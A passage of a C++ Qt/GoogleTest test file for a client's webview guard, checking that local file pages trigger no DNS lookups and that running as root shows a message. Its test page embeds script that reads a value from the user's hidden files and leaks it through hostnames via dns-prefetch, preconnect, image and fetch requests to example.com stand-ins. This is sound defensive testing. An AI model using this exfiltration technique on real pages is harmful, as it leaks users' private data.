            run({QStringLiteral("netns"), QStringLiteral("delete"), name}, nullptr);
    }
    NetNamespace(const NetNamespace &) = delete;
    NetNamespace &operator=(const NetNamespace &) = delete;

    // what runs program with args in the namespace
    QStringList exec(const QString &program, const QStringList &args) const
    {
        return QStringList{QStringLiteral("netns"), QStringLiteral("exec"), name, program} + args;
    }

    const QString name;
    const QString conf;
    const bool confRootWas;   // /etc/netns was there before
    QString ip;
    bool made = false;
    bool ready = false;
    QString why;

private:
    bool run(const QStringList &args, QString *out) const
    {
        QProcess p;
        p.setProcessChannelMode(QProcess::MergedChannels);
        p.start(ip, args);
        const bool ok = p.waitForFinished(30000) && p.exitStatus() == QProcess::NormalExit && p.exitCode() == 0;
        if (out)
            *out = QString::fromLocal8Bit(p.readAll()).trimmed();
        return ok;
    }
};

// A page from a file resolves no name, by no way a page has (DNS prefetch and
// preconnect, parsed and made by script, a link, a picture, a fetch), also with what
// it tried to read from the user's hidden files in the name; an http page's DNS
// prefetch in the same place reaches the resolver, so the silence is the guard's.
// In a process of its own in the namespace, whose resolver is the test's listener.
TEST(WebviewNamesXvfb, LocalPageLooksUpNoName)
{
    NetNamespace ns;
    if (!ns.made)
        GTEST_SKIP() << "ip netns is unavailable here (" << ns.why.toStdString() << ")";
    ASSERT_TRUE(ns.ready) << ns.why.toStdString();
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    ChildProcess child;
    ASSERT_TRUE(child.start(ns.ip,
                            ns.exec(QCoreApplication::applicationFilePath(),
                                    {QStringLiteral("--gtest_also_run_disabled_tests"),
                                     QStringLiteral("--gtest_filter=WebviewNamesChild.DISABLED_InTheNamespace")}),
                            dir.filePath(QStringLiteral("child.txt")),
                            {QStringLiteral("HOME=") + LocalPathGuard::canonical(dir.path())}));
    const QString done = child.waitForOutput(QRegularExpression(QStringLiteral("(\\[  PASSED  \\] 1 test)")), 240000);
    EXPECT_FALSE(done.isEmpty()) << child.output().toStdString();
    static_cast<void>(QTest::qWaitFor([&] { return !child.isRunning(); }, 30000));
}

class WebviewNamesChild : public WebviewGuardXvfbTest {};

// The child's part: only run by the test above.
TEST_F(WebviewNamesChild, DISABLED_InTheNamespace)
{
    // the resolver that resolv.conf names: whatever asks for a name, asks it here
    UdpListener resolver(53);
    ASSERT_TRUE(resolver.bound);
    const QByteArray &asked = resolver.received;
    UserHome user(QDir::homePath());
    ASSERT_TRUE(user.ok);
    const QString local = QStringLiteral(
        "<link rel=\"dns-prefetch\" href=\"//r4local-parsed-prefetch.example.com\">"
        "<link rel=\"preconnect\" href=\"http://r4local-parsed-preconnect.example.com\">"
        "<a href=\"http://r4local-anchor.example.com/\">a</a>"
        "<script src=\"../.hidden/conf.js\"></script>"
        "<script>var v = window.found || 'none', host = function (way) { return 'r4local-' + v + '-' + way + '.example.com'; };"
        "var add = function (rel, way) { var l = document.createElement('link'); l.rel = rel;"
        "  l.href = 'http://' + host(way) + '/'; document.head.appendChild(l); };"
        "add('dns-prefetch', 'prefetch'); add('preconnect', 'preconnect');"
        "new Image().src = 'http://' + host('img') + '/';"
        "try { fetch('http://' + host('fetch') + '/'); } catch (e) {}"
        "document.title = 'asked ' + v;</script>");
    const QString page = user.home + QStringLiteral("/pages/names.html");
    ASSERT_TRUE(writeFile(page, QStringLiteral("<html><head><title>start</title></head><body>%1</body></html>").arg(local).toUtf8()));
    Fwebv *v = openView(110);
    ASSERT_NE(v, nullptr);
    ASSERT_NE(v->browser(), nullptr);
    prog->doFwebv(webvRecord(110, 5, QUrl::fromLocalFile(page).toString()));
    EXPECT_EQ(waitForTitle(v, QStringLiteral("asked none")), QStringLiteral("asked none"));
    QTest::qWait(4000);
    EXPECT_FALSE(asked.contains("r4local")) << asked.toHex().constData();
    EXPECT_FALSE(asked.contains("hiddenvalue")) << asked.toHex().constData();
    // the same ways from a web server's page are looked up
    Listener listener("<html><head><title>start</title>"
                      "<link rel=\"dns-prefetch\" href=\"//r4http-parsed-prefetch.example.com\"></head><body>"
                      "<script>var l = document.createElement('link'); l.rel = 'dns-prefetch';"
                      "l.href = '//r4http-prefetch.example.com'; document.head.appendChild(l);"
                      "document.title = 'http asked';</script></body></html>");
    ASSERT_TRUE(listener.server.isListening());
    prog->doFwebv(webvRecord(110, 5, listener.base() + QStringLiteral("/names")));
    EXPECT_EQ(waitForTitle(v, QStringLiteral("http asked")), QStringLiteral("http asked"));
    EXPECT_TRUE(QTest::qWaitFor([&] { return asked.contains("r4http"); }, 30000)) << asked.toHex().constData();
    EXPECT_FALSE(asked.contains("r4local")) << asked.toHex().constData();
}

// Run as root without the engine's sandbox turned off, as a user would start the
// client: in a process of its own, since the engine would end it.
TEST(WebviewRootXvfb, ViewShowsWhyAndTheClientGoesOn)
{
    if (::geteuid() != 0)
        GTEST_SKIP() << "not running as root";
    QTemporaryDir dir;
    ASSERT_TRUE(dir.isValid());
    ChildProcess child;
    ASSERT_TRUE(child.start(QCoreApplication::applicationFilePath(),
                            {QStringLiteral("--gtest_also_run_disabled_tests"),
                             QStringLiteral("--gtest_filter=WebviewRootChild.DISABLED_ShowsTheMessage")},
                            dir.filePath(QStringLiteral("child.txt")),
                            {QStringLiteral("QTWEBENGINE_DISABLE_SANDBOX"), QStringLiteral("QTWEBENGINE_CHROMIUM_FLAGS")}));
    const QString done = child.waitForOutput(QRegularExpression(QStringLiteral("(\\[  PASSED  \\] 1 test)")), 120000);
    EXPECT_FALSE(done.isEmpty()) << child.output().toStdString();
    static_cast<void>(QTest::qWaitFor([&] { return !child.isRunning(); }, 30000));
    EXPECT_FALSE(child.isRunning());
}

class WebviewRootChild : public WebvFixture {};

// The child's part: only run by the test above.
TEST_F(WebviewRootChild, DISABLED_ShowsTheMessage)
{
    ASSERT_EQ(::geteuid(), 0u);
    ASSERT_FALSE(qEnvironmentVariableIsSet("QTWEBENGINE_DISABLE_SANDBOX"));
    prog->doFwebv(webvRecord(93, 1, QString()));
    ASSERT_EQ(prog->fwebvList.size(), 1);
    Fwebv *v = prog->fwebvList.first();
    QWidget *w = v->getWindow()->widget.data();
    w->resize(480, 240);
    w->show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(w, 20000));
    EXPECT_EQ(v->browser(), nullptr);
    auto *label = v->findChild<QLabel *>(QStringLiteral("FwebvMessage"));
    ASSERT_NE(label, nullptr);
    EXPECT_TRUE(label->isVisible());
    EXPECT_TRUE(label->text().contains(QStringLiteral("root"))) << label->text().toStdString();
    // the server's load request changes nothing, and the client goes on
    prog->doFwebv(webvRecord(93, 5, QStringLiteral("https://example.org/")));
    QCoreApplication::processEvents();
    EXPECT_EQ(v->browser(), nullptr);
    EXPECT_EQ(logged(QStringLiteral("kcfwebv Evnr:93")), 2);
    const QImage img = w->grab().toImage();
    EXPECT_FALSE(img.isNull());
}

} // namespace
